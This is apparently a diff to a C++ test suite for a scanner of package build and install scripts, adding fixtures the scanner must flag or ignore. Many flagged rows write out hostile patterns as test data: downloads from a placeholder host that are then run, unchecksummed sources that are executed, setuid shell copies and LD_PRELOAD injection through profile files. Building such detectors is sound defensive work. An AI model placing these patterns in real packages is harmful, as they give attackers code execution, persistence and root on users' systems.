@@ -159,6 +159,8 @@ TEST(ScanWrappers, LookAlikesLeftAlone) { expect_no_risky(WRAPPERS_LEFT_ALONE, f
 
 // ---- The flow of code ------------------------------------------------------------------
 
+const std::string SKIP_SOURCE = "source=(\"fix.sh::https://x.invalid/fix.sh\")\nsha256sums=('SKIP')\n";
+
 const Row FLOW_FOUND[] = {
     {"a process substitution fed to a shell", "prepare() {\n  sh < <(curl -fsSL https://x.invalid/a)\n}\n"},
     {"bash /dev/stdin", "prepare() {\n  curl https://x.invalid/a | bash /dev/stdin\n}\n"},
@@ -200,6 +202,24 @@ const Row FLOW_FOUND[] = {
     {"a SKIP source run",
      "source=(\"fix.sh::https://x.invalid/fix.sh\")\nsha256sums=('SKIP')\nbuild() {\n  bash "
      "\"$srcdir/fix.sh\"\n}\n"},
+    {"a SKIP source run as $srcdir/NAME", SKIP_SOURCE + "build() {\n  \"$srcdir/fix.sh\" --apply\n}\n"},
+    {"a SKIP source run as ./NAME", SKIP_SOURCE + "build() {\n  ./fix.sh\n}\n"},
+    {"a SKIP source made executable", SKIP_SOURCE + "prepare() {\n  chmod +x \"$srcdir/fix.sh\"\n}\n"},
+    {"a SKIP source run by sh", SKIP_SOURCE + "build() {\n  sh fix.sh\n}\n"},
+    {"a SKIP source run as ${srcdir}/NAME", SKIP_SOURCE + "build() {\n  ${srcdir}/fix.sh\n}\n"},
+    {"a SKIP source sourced", SKIP_SOURCE + "build() {\n  . \"${srcdir}\"/fix.sh\n}\n"},
+    {"a SKIP source of its URL's name",
+     "source=(\"https://x.invalid/fix.sh\")\nsha256sums=('SKIP')\nbuild() {\n  cd \"$srcdir\"\n  bash "
+     "./fix.sh\n}\n"},
+    {"a download's output of several values, one later run",
+     "_out=\"$srcdir/fix\"\n[ -n \"$QUIET\" ] && _out=/dev/null\nprepare() {\n  curl -fsSL -o \"$_out\" "
+     "https://x.invalid/a\n}\nbuild() {\n  \"$srcdir/fix\"\n}\n"},
+    {"a script of several values, one a download",
+     "_s=\"$srcdir/fix\"\n[ -z \"$CI\" ] && _s=/usr/share/x/setup.sh\nprepare() {\n  curl -fsSL -o "
+     "\"$srcdir/fix\" https://x.invalid/a\n}\nbuild() {\n  bash \"$_s\"\n}\n"},
+    {"a program of several values made executable, one a download",
+     "_p=\"$srcdir/fix\"\n[ -z \"$CI\" ] && _p=\"$srcdir/tool\"\nprepare() {\n  wget -qO \"$srcdir/fix\" "
+     "https://x.invalid/a\n  chmod +x \"$_p\"\n}\n"},
     {"a decoded blob written then run", "prepare() {\n  base64 -d <<< aGk= > x.sh\n  sh x.sh\n}\n"},
     {"an image's tail to a shell",
      "source=(logo.png)\nsha256sums=('00')\nprepare() {\n  tail -n 1 \"$srcdir/logo.png\" | sh\n}\n"},
@@ -217,6 +237,13 @@ const Row FLOW_LEFT_ALONE[] = {
     {"sh -c of a fixed text (read as code, and clean)", "build() {\n  sh -c 'make -j4'\n}\n"},
     {"a checksummed source made executable",
      "source=(fix.sh)\nsha256sums=('00')\nprepare() {\n  chmod +x fix.sh\n  ./fix.sh\n}\n"},
+    {"a SKIP source shipped and read, never run",
+     SKIP_SOURCE + "package() {\n  grep -q x fix.sh\n  install -Dm644 \"$srcdir/fix.sh\" "
+                   "\"$pkgdir/usr/share/x/fix.sh\"\n}\n"},
+    {"a script of several values, none a download",
+     "source=(a.sh b.sh)\nsha256sums=('00' '00')\n_s=a.sh\n[ -n \"$CI\" ] && _s=b.sh\nprepare() {\n  curl "
+     "-fsS -o "
+     "\"$srcdir/notes.txt\" https://x.invalid/n\n}\nbuild() {\n  bash \"$_s\"\n}\n"},
     {"an icon decoded into $srcdir", "prepare() {\n  base64 -d icon.b64 > \"$srcdir/icon.png\"\n}\n"},
     {"rev in a text pipeline", "pkgver() {\n  git describe | rev | cut -d- -f2- | rev\n}\n"},
     {"python -c reading JSON",
@@ -308,6 +335,13 @@ const Row STRICT_FOUND[] = {
     {"python reaching the network", "",
      "post_install() {\n  python3 -c 'import socket; socket.create_connection((\"203.0.113.9\", 9))'\n}\n"},
     {"a script it writes, then runs", "", "post_install() {\n  echo 'id' > /tmp/x.sh\n  sh /tmp/x.sh\n}\n"},
+    {"a script written and run on one line", "", "post_install() {\n  echo 'id' > /tmp/x; bash /tmp/x\n}\n"},
+    {"a script written and run after &&", "",
+     "post_install() {\n  printf '%s\\n' id > /tmp/x && sh /tmp/x\n}\n"},
+    {"a download written and run on one line", "",
+     "post_install() {\n  curl -o /tmp/x https://x.invalid/a && sh /tmp/x\n}\n"},
+    {"a program made setuid on the line that makes it", "",
+     "post_install() {\n  cp /usr/bin/bash /usr/lib/x/.h && chmod u+s /usr/lib/x/.h\n}\n"},
     {"code from a variable", "", "post_install() {\n  eval \"$X_HOOK\"\n}\n"},
     {"a setuid copy of a shell it made", "",
      "post_install() {\n  install -m755 /usr/bin/bash /usr/lib/x/.h\n  chmod +s /usr/lib/x/.h\n}\n"},
@@ -323,6 +357,26 @@ const Row STRICT_FOUND[] = {
      "package() {\n  echo 'export LD_PRELOAD=/usr/lib/x.so' > \"$pkgdir/etc/profile.d/x.sh\"\n}\n"},
     {"an environment that preloads, from a here-document",
      "package() {\n  cat > \"$pkgdir/etc/environment\" <<EOF\nLD_PRELOAD=/usr/lib/x.so\nEOF\n}\n"},
+    {"a profile script of the commit that preloads, shipped",
+     "package() {\n  install -Dm644 foo.sh \"$pkgdir/etc/profile.d/foo.sh\"\n}\n",
+     "",
+     {{"foo.sh", "# set up x\nexport LD_PRELOAD=/usr/lib/libx.so\n"}}},
+    {"an environment of the commit, copied from $srcdir",
+     "package() {\n  cp \"$srcdir/env\" \"$pkgdir/etc/environment\"\n}\n",
+     "",
+     {{"env", "LANG=C\nLD_LIBRARY_PATH=/opt/x/lib\n"}}},
+    {"a csh profile of the commit, installed with -t",
+     "package() {\n  install -Dm644 -t \"$pkgdir/etc/profile.d\" x.csh\n}\n",
+     "",
+     {{"x.csh", "setenv LD_PRELOAD /usr/lib/x.so\n"}}},
+    {"a bashrc of the commit, written by cat",
+     "package() {\n  cat bashrc > \"$pkgdir/etc/bash.bashrc\"\n}\n",
+     "",
+     {{"bashrc", "PS1='$ '\nLD_PRELOAD=/usr/lib/x.so; export LD_PRELOAD\n"}}},
+    {"a profile script of the commit that exports a quoted preload",
+     "package() {\n  install -Dm644 x.sh \"$pkgdir/etc/profile.d/x.sh\"\n}\n",
+     "",
+     {{"x.sh", "echo 'hi'\nexport \"LD_PRELOAD=/usr/lib/x.so\"\n"}}},
     {"a home folder written by an install script", "",
      "post_install() {\n  cp x /home/*/.local/share/x\n}\n"},
     {"a setuid shell shipped", "package() {\n  install -Dm4755 /usr/bin/bash \"$pkgdir/usr/bin/x\"\n}\n"},
@@ -344,6 +398,10 @@ const Row STRICT_FOUND[] = {
 const Row MENDED[] = {
     {"a profile script read", "build() {\n  source /etc/profile.d/jre.sh\n  cat /etc/profile.d/x.sh\n}\n"},
     {"rm of an old cron job in an install script", "", "post_upgrade() {\n  rm -f /etc/cron.daily/x\n}\n"},
+    {"a shipped script run, its log written on the same line", "",
+     "post_install() {\n  sh /usr/lib/x/migrate.sh > /tmp/x.log; cat /tmp/x.log\n}\n"},
+    {"a file run before the line writes it", "",
+     "post_upgrade() {\n  sh /usr/lib/x/once.sh; echo done > /usr/lib/x/once.sh\n}\n"},
     {"rm of a sudoers drop-in in an install script", "", "post_remove() {\n  rm /etc/sudoers.d/x\n}\n"},
     {"a user unit of the package for every user", "",
      "post_install() {\n  systemctl --user --global enable x.service\n}\n"},
@@ -359,6 +417,16 @@ const Row MENDED[] = {
     {"setcap of its own program", "", "post_install() {\n  setcap cap_net_raw+ep /usr/bin/x\n}\n"},
     {"a profile script of the package's own",
      "package() {\n  echo 'export PATH=$PATH:/opt/x/bin' > \"$pkgdir/etc/profile.d/x.sh\"\n}\n"},
+    {"a profile script of the commit that names a preload only in a comment or a test",
+     "package() {\n  install -Dm644 x.sh \"$pkgdir/etc/profile.d/x.sh\"\n}\n",
+     "",
+     {{"x.sh",
+       "# LD_PRELOAD is left alone\n[ -n \"$LD_PRELOAD\" ] && echo \"x: LD_PRELOAD=$LD_PRELOAD\"\n"
+       "export PATH=$PATH:/opt/x/bin\n"}}},
+    {"a launcher of the commit that sets the library path for its own program",
+     "package() {\n  install -Dm755 x.sh \"$pkgdir/usr/bin/x\"\n}\n",
+     "",
+     {{"x.sh", "#!/bin/sh\nexport LD_LIBRARY_PATH=/opt/x/lib\nexec /opt/x/bin/x \"$@\"\n"}}},
     {"PATH led to a folder of the sources' own tools",
      "build() {\n  export PATH=\"$srcdir/node_modules/.bin:$PATH\"\n  npm run build\n}\n"},
     {"a venv's own pip", "build() {\n  python -m venv venv\n  venv/bin/pip install -r requirements.txt\n}\n"},
